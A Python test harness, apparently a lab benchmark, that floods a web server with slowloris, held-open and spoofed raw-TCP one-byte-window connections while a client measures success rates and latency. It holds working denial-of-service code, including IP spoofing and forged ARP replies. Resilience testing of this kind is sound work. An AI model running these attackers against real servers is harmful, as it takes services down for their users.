#!/usr/bin/env python3
"""Peers that do little, against Velmora's web server, and one real client.

Run inside the lab's LAN namespace by bench/hostile-web. For --seconds after
a warm-up, while the attackers run, the client asks for the front page one
request after another and counts which succeed and how long each took.

  slowloris    a request line one byte every few seconds; when the server
               drops it, it connects again
  never-close  asks for the front page, reads it whole and keeps the
               connection open for --hold seconds without closing it
  window-1     raw TCP from an address of its own (no kernel socket): offers a
               one-byte window, asks for /files.shtml and acknowledges one
               byte a second

Every loop is bounded by the run's end; nothing is sent anywhere but the
target on the lab's LAN.
"""
import argparse
import random
import select
import socket
import statistics
import struct
import threading
import time

ap = argparse.ArgumentParser()
ap.add_argument("--target", default="10.10.0.11")
ap.add_argument("--iface", required=True)
ap.add_argument("--fake-ip", default="10.10.0.60", help="the window-1 peers' own address")
ap.add_argument("--slowloris", type=int, default=8)
ap.add_argument("--never-close", type=int, default=8)
ap.add_argument("--window1", type=int, default=8)
ap.add_argument("--hold", type=float, default=20.0)
ap.add_argument("--warmup", type=float, default=15.0)
ap.add_argument("--seconds", type=float, default=60.0)
ap.add_argument("--client-timeout", type=float, default=20.0)
ap.add_argument("--verbose", action="store_true", help="say why each failed request failed")
args = ap.parse_args()

START = time.monotonic()
END = START + args.warmup + args.seconds
stop = threading.Event()
GET_FRONT = b"GET / HTTP/1.0\r\nUser-Agent: bench\r\n\r\n"


def left():
    return END - time.monotonic()


def slowloris():
    line = b"GET / HTTP/1.0\r\nX-Padding: " + b"a" * 4000
    while not stop.is_set():
        try:
            s = socket.create_connection((args.target, 80), timeout=5)
        except OSError:
            stop.wait(0.2)
            continue
        try:
            for i in range(len(line)):
                s.send(line[i:i + 1])
                if stop.wait(3.0):
                    break
        except OSError:
            pass
        s.close()


def never_close():
    while not stop.is_set():
        try:
            s = socket.create_connection((args.target, 80), timeout=5)
            s.settimeout(30)
            s.sendall(GET_FRONT)
            while s.recv(4096):
                pass
        except OSError:
            stop.wait(0.2)
            continue
        stop.wait(args.hold)
        s.close()


# --- window-1 peers over a packet socket -----------------------------------

def csum(data):
    if len(data) % 2:
        data += b"\0"
    s = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    while s >> 16:
        s = (s & 0xFFFF) + (s >> 16)
    return ~s & 0xFFFF


class Raw:
    def __init__(self):
        self.sock = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(0x0003))
        self.sock.bind((args.iface, 0))
        self.mac = bytes([0x02, 0x76, 0x6D, 0x00, 0x01, 0x60])
        self.ip = socket.inet_aton(args.fake_ip)
        self.target = socket.inet_aton(args.target)
        self.target_mac = None

    def send_eth(self, dst, etype, payload):
        self.sock.send(dst + self.mac + struct.pack("!H", etype) + payload)

    def arp_request(self):
        body = struct.pack("!HHBBH", 1, 0x0800, 6, 4, 1) + self.mac + self.ip + b"\0" * 6 + self.target
        self.send_eth(b"\xff" * 6, 0x0806, body)

    def tcp(self, sport, seq, ack, flags, data=b"", window=1):
        if self.target_mac is None:
            return
        hdr = struct.pack("!HHIIBBHHH", sport, 80, seq & 0xFFFFFFFF, ack & 0xFFFFFFFF, 5 << 4, flags, window, 0, 0)
        pseudo = self.ip + self.target + struct.pack("!BBH", 0, 6, len(hdr) + len(data))
        c = csum(pseudo + hdr + data)
        hdr = hdr[:16] + struct.pack("!H", c) + hdr[18:]
        iph = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(hdr) + len(data), random.getrandbits(16), 0, 64, 6, 0,
                          self.ip, self.target)
        iph = iph[:10] + struct.pack("!H", csum(iph)) + iph[12:]
        self.send_eth(self.target_mac, 0x0800, iph + hdr + data)


class Peer:
    SYN, ACK, FIN, RST, PSH = 0x02, 0x10, 0x01, 0x04, 0x08
    REQUEST = b"GET /files.shtml HTTP/1.0\r\n\r\n"

    def __init__(self, raw, n):
        self.raw, self.n = raw, n
        self.reset()

    def reset(self):
        self.sport = 20000 + self.n * 1000 + random.randrange(1000)
        self.isn = random.getrandbits(32)
        self.state = "closed"
        self.next_at = time.monotonic() + 0.2
        self.rcv_nxt = 0
        self.request_acked = False
        self.heard = time.monotonic()

    def step(self, now):
        if now - self.heard > 60:
            self.reset()
        if now < self.next_at:
            return
        if self.state == "closed":
            self.raw.tcp(self.sport, self.isn, 0, self.SYN)
            self.state = "syn"
            self.next_at = now + 1.0
        elif self.state == "syn":
            self.state = "closed"
        elif self.state == "open":
            if not self.request_acked:
                self.raw.tcp(self.sport, self.isn + 1, self.rcv_nxt, self.ACK | self.PSH, self.REQUEST)
            else:
                # One byte a second: the acknowledgement of what came.
                self.raw.tcp(self.sport, self.isn + 1 + len(self.REQUEST), self.rcv_nxt, self.ACK)
            self.next_at = now + 1.0

    def segment(self, seq, ack, flags, data, now):
        self.heard = now
        if flags & self.RST:
            self.reset()
            return
        if self.state == "syn" and flags & self.SYN and flags & self.ACK and ack == (self.isn + 1) & 0xFFFFFFFF:
            self.rcv_nxt = (seq + 1) & 0xFFFFFFFF
            self.state = "open"
            self.raw.tcp(self.sport, self.isn + 1, self.rcv_nxt, self.ACK)
            self.next_at = now + 0.05
            return
        if self.state != "open":
            return
        if flags & self.ACK and ack == (self.isn + 1 + len(self.REQUEST)) & 0xFFFFFFFF:
            self.request_acked = True
        if data and seq == self.rcv_nxt:
            self.rcv_nxt = (self.rcv_nxt + len(data)) & 0xFFFFFFFF
        if flags & self.FIN and (seq + len(data)) & 0xFFFFFFFF == self.rcv_nxt:
            self.rcv_nxt = (self.rcv_nxt + 1) & 0xFFFFFFFF
            self.raw.tcp(self.sport, self.isn + 1 + len(self.REQUEST), self.rcv_nxt, self.ACK | self.FIN)
            self.reset()


def window1():
    raw = Raw()
    peers = [Peer(raw, i) for i in range(args.window1)]
    by_port = {}
    arp_at = 0
    while not stop.is_set():
        now = time.monotonic()
        if raw.target_mac is None and now > arp_at:
            raw.arp_request()
            arp_at = now + 0.5
        by_port = {p.sport: p for p in peers}
        for p in peers:
            p.step(now)
        r, _, _ = select.select([raw.sock], [], [], 0.05)
        if not r:
            continue
        frame = raw.sock.recv(2048)
        if len(frame) < 14:
            continue
        etype = struct.unpack("!H", frame[12:14])[0]
        if etype == 0x0806 and len(frame) >= 42:
            op = struct.unpack("!H", frame[20:22])[0]
            sender_mac, sender_ip, target_ip = frame[22:28], frame[28:32], frame[38:42]
            if sender_ip == raw.target:
                raw.target_mac = sender_mac
            if op == 1 and target_ip == raw.ip:
                body = struct.pack("!HHBBH", 1, 0x0800, 6, 4, 2) + raw.mac + raw.ip + sender_mac + sender_ip
                raw.send_eth(sender_mac, 0x0806, body)
        elif etype == 0x0800 and len(frame) >= 54 and frame[23] == 6 and frame[30:34] == raw.ip and frame[26:30] == raw.target:
            ihl = (frame[14] & 0x0F) * 4
            total = struct.unpack("!H", frame[16:18])[0]
            t = 14 + ihl
            sport, dport, seq, ack, off, flags = struct.unpack("!HHIIBB", frame[t:t + 14])
            data = frame[t + (off >> 4) * 4:14 + total]
            p = by_port.get(dport)
            if p is not None and sport == 80:
                p.segment(seq, ack, flags, data, now)


# --- the real client --------------------------------------------------------

def fetch():
    t0 = time.monotonic()
    try:
        s = socket.create_connection((args.target, 80), timeout=args.client_timeout)
        s.settimeout(max(0.1, args.client_timeout - (time.monotonic() - t0)))
        s.sendall(GET_FRONT)
        got = b""
        while True:
            b = s.recv(8192)
            if not b:
                break
            got += b
            if time.monotonic() - t0 > args.client_timeout:
                raise OSError("too slow")
        s.close()
        ok = got.startswith(b"HTTP/1.0 200 OK") and got.rstrip(b"\0").rstrip().endswith(b"</html>")
        if not ok and args.verbose:
            print("client: %d bytes, ending %r" % (len(got), got[-40:]))
    except OSError as e:
        if args.verbose:
            print("client: %s after %.2f s" % (e, time.monotonic() - t0))
        ok = False
    return ok, time.monotonic() - t0


threads = [threading.Thread(target=f, daemon=True) for f, n in
           ((slowloris, args.slowloris), (never_close, args.never_close)) for _ in range(n)]
if args.window1 > 0:
    threads.append(threading.Thread(target=window1, daemon=True))
for t in threads:
    t.start()
time.sleep(args.warmup)
results = []
while left() > 0:
    results.append(fetch())
    time.sleep(0.2)
stop.set()

ok = [lat for good, lat in results if good]
print("client requests: %d" % len(results))
print("succeeded:       %d (%.1f %%)" % (len(ok), 100.0 * len(ok) / max(1, len(results))))
if ok:
    ok.sort()
    print("latency of the successful ones: mean %.3f s, median %.3f s, 90th percentile %.3f s, max %.3f s" % (
        statistics.mean(ok), statistics.median(ok), ok[int(0.9 * (len(ok) - 1))], ok[-1]))
